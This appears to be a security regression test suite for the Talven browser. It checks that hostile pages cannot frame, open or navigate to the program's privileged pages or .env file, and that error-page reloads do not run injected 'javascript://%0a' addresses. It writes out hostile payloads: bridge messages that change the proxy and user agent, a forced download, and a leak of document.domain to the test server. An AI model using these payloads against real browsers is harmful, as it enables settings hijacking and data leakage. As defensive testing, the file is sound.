// Hostile pages against the program's own origin, in the real program: a web page that tries to
// bring one of the program's pages (the window page above all) into itself, a frame or a popup,
// and the reload of an error page whose failed address is a script address.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { startPageServer, type PageServer } from '../helpers/pageServer.js';
import { ENGINE_APP, ERROR_PAGE, startWindow, WINDOW_PAGE, type Driver } from '../program-window/driver.js';

const home = fs.mkdtempSync(path.join(os.tmpdir(), 'talven-hostile-'));
const settingsFile = path.join(home, 'Talven', 'settings.json');
let d: Driver;
let server: PageServer;

const readSettings = () => (fs.existsSync(settingsFile) ? fs.readFileSync(settingsFile, 'utf8') : null);

/** A script that, run anywhere, leaves marks: a settings change asked of the bridge and a visit to /leak. */
const payload = (mark: string) =>
  `postMessage({ message: 'setSetting', key: 'customUserAgent', value: 'hostile' }, '*');` +
  `postMessage({ message: 'setSetting', key: 'proxy', value: { type: 2, pacScript: 'http://127.0.0.1:1/p.pac' } }, '*');` +
  `postMessage({ message: 'downloadFile', url: 'data:text/plain,hostile' }, '*');` +
  `setTimeout(() => { location.href = '${'SERVER'}/leak?${mark}&' + encodeURIComponent(document.domain) }, 300)`;

const withServer = (script: string) => script.replaceAll('SERVER', server.origin);
const scriptAddress = (mark: string) => 'javascript://%0a' + encodeURIComponent(withServer(payload(mark)));
const errorPageFor = (failed: string) => `${ERROR_PAGE}?ec=-105&url=${encodeURIComponent(failed)}`;

const page = (script: string) => `<!doctype html><title>hostile</title><body>hostile<script>${script}</script>`;

// Every road by which a web page might bring the window page (or the environment file) into a tab.
const ROADS: Record<string, string> = {
  '/self-talven': page(`location = 'talven://app/index.html'`),
  '/self-engine': page(`location = '${ENGINE_APP}index.html'`),
  '/self-env': page(`location = '${ENGINE_APP}.env'`),
  '/frame-talven': page(`const f = document.createElement('iframe'); f.src = 'talven://app/index.html'; document.body.append(f)`),
  '/frame-engine': page(`const f = document.createElement('iframe'); f.src = '${ENGINE_APP}index.html'; document.body.append(f)`),
  '/frame-env': page(`const f = document.createElement('iframe'); f.src = '${ENGINE_APP}.env'; document.body.append(f)`),
  '/frame-then-navigate': page(`const f = document.createElement('iframe'); document.body.append(f); f.contentWindow.location = '${ENGINE_APP}index.html'`),
  '/popup-engine': page(`window.open('${ENGINE_APP}index.html', 'p', 'width=300,height=300')`),
  '/popup-talven': page(`window.open('talven://app/index.html', 'p', 'width=300,height=300')`),
  '/tab-talven': page(`window.open('talven://app/index.html')`),
  '/tab-engine': page(`window.open('${ENGINE_APP}index.html')`),
  '/redirect': page(`location = '/to-engine'`),
  '/meta-refresh': `<!doctype html><meta http-equiv="refresh" content="0;url=${ENGINE_APP}index.html"><title>hostile</title>`,
  '/form': page(`const f = document.createElement('form'); f.action = '${ENGINE_APP}index.html'; document.body.append(f); f.submit()`),
  '/error-page': page(`location = 'talven://app/pages/error/index.html?ec=-105&url=' + encodeURIComponent('javascript://%0aalert(1)')`),
  '/error-page-engine': page(`location = '${ENGINE_APP}pages/error/index.html?ec=-105&url=' + encodeURIComponent('javascript://%0aalert(1)')`),
};

beforeAll(async () => {
  server = await startPageServer({
    ...ROADS,
    '/to-engine': (_req, res) => {
      res.writeHead(302, { location: `${ENGINE_APP}index.html` });
      res.end();
    },
    '/plain': '<!doctype html><title>plain</title>plain',
    '/leak': '<!doctype html><title>leak</title>leak',
  });
  // downloads land in the home folder's Downloads: the test's own
  d = await startWindow({ HOME: home }, { home });
});

afterAll(async () => {
  await d?.stop();
  await server?.close();
  fs.rmSync(home, { recursive: true, force: true, maxRetries: 10, retryDelay: 100 });
});

const selectedURL = () => d.selectedURL();

const load = (url: string) => d.load(url);

/** The addresses of every frame of every page and frame target the engine has, but the window page. */
async function documentsShown(): Promise<string[]> {
  const urls: string[] = [];
  for (const t of await d.program.targets()) {
    if (t.type !== 'page' && t.type !== 'iframe') continue;
    if (t.url === WINDOW_PAGE) continue;
    urls.push(t.url);
    if (t.type !== 'page' || !t.url.startsWith('http')) continue;
    const client = await d.tabPage((u) => u === t.url).catch(() => undefined);
    if (!client) continue;
    try {
      const { frameTree } = await client.send('Page.getFrameTree');
      const walk = (node: any): void => {
        urls.push(node.frame.url);
        for (const child of node.childFrames ?? []) walk(child);
      };
      walk(frameTree);
    } finally {
      client.close();
    }
  }
  return urls;
}

describe('a web page and the program\'s own pages', () => {
  it.each(Object.keys(ROADS))('%s brings no page of the program into a tab, a frame or a popup', async (road) => {
    const before = (await d.state()).ids.length;
    const windowPages = (await d.program.targets()).filter((t) => t.url === WINDOW_PAGE).length;
    await load(server.url('/plain'));
    await d.evaluate(`webviews.update(tabs.getSelected(), ${JSON.stringify(server.url(road))})`);
    await d.until(() => Promise.resolve(server.requests.includes(`GET ${road}`)), Boolean, 'the hostile page loading');
    await new Promise((r) => setTimeout(r, 1200));

    const shown = await documentsShown();
    // the program's own service pages (translation, places) are no web page's doing
    const services = [`${ENGINE_APP}pages/translateService/`, `${ENGINE_APP}pages/placesService/`];
    expect(shown.filter((u) => u.startsWith(ENGINE_APP) && !services.some((prefix) => u.startsWith(prefix)))).toEqual([]);
    expect((await d.program.targets()).filter((t) => t.url === WINDOW_PAGE)).toHaveLength(windowPages);
    const state = await d.state();
    expect(state.urls.filter((u) => u.startsWith('talven:'))).toEqual([]);
    // a new tab may have been asked for; it opened nothing of the program
    for (const id of state.ids.slice(before)) await d.evaluate(`browserUI.closeTab(${JSON.stringify(id)})`);
  });
});

describe('the reload of an error page', () => {
  it('runs nothing of a script address it was given, whether a page or the program loaded it, and leaves the settings', async () => {
    await load(server.url('/plain'));
    await new Promise((r) => setTimeout(r, 500));
    const settings = readSettings();

    // the page sends itself to an error page whose failed address is a script address: refused
    await d.evaluate(`webviews.update(tabs.getSelected(), ${JSON.stringify(server.url('/error-page'))})`);
    await d.until(() => Promise.resolve(server.requests.includes('GET /error-page')), Boolean, 'the hostile page');
    await new Promise((r) => setTimeout(r, 800));
    expect(await selectedURL()).toBe(server.url('/error-page'));

    // the same error page loaded by the program (as outside text could make it): F5 reloads the
    // error page itself, and its retry button offers nothing
    await d.evaluate(`webviews.update(tabs.getSelected(), ${JSON.stringify(errorPageFor(scriptAddress('f5')))})`);
    const errorPage = await d.until(selectedURL, (u) => typeof u === 'string' && u.startsWith(ERROR_PAGE), 'the error page');
    const tab = await d.tabPage((u) => u.startsWith(`${ENGINE_APP}pages/error/`));
    await d.until(() => tab.evaluate(`document.getElementById('error-name').textContent`), (t) => t === 'Server not found', 'the error page');
    await d.press('F5', 'F5', 116);
    await new Promise((r) => setTimeout(r, 800));
    await tab.evaluate(`document.getElementById('primary-button').click()`).catch(() => undefined);
    await new Promise((r) => setTimeout(r, 800));
    tab.close();
    expect(await selectedURL()).toBe(errorPage);

    // a load of a script address that the user did not type is refused by the runtime itself
    const id = (await d.state()).selected;
    await d.evaluate(`__talvenHost.ipcRenderer.send('loadURLInView', { id: ${JSON.stringify(id)}, url: ${JSON.stringify('javascript:' + withServer(payload('raw')))} })`);
    await new Promise((r) => setTimeout(r, 1000));

    expect(server.requests.filter((r) => r.startsWith('GET /leak'))).toEqual([]);
    expect(readSettings()).toBe(settings);
    expect(fs.existsSync(path.join(home, 'Downloads'))).toBe(false);
  });

  it('reloads the web address an error page stands for', async () => {
    const failed = server.url('/plain');
    await load(errorPageFor(failed));
    await d.press('F5', 'F5', 116);
    await d.until(selectedURL, (u) => u === failed, 'the failed address loaded again');
  });

  it('still runs a script address that the user typed', async () => {
    await load(server.url('/plain'));
    const id = (await d.state()).selected;
    const tab = await d.tabPage((u) => u === server.url('/plain'));
    try {
      await d.until(() => tab.evaluate('document.readyState'), (s) => s === 'complete', 'the page loaded');
      await d.evaluate(`__talvenHost.ipcRenderer.send('loadURLInView', { id: ${JSON.stringify(id)}, url: "javascript:void (document.title = 'typed')", typed: true })`);
      await d.until(() => tab.evaluate('document.title'), (t) => t === 'typed', 'the typed script');
    } finally {
      tab.close();
    }
  });
});
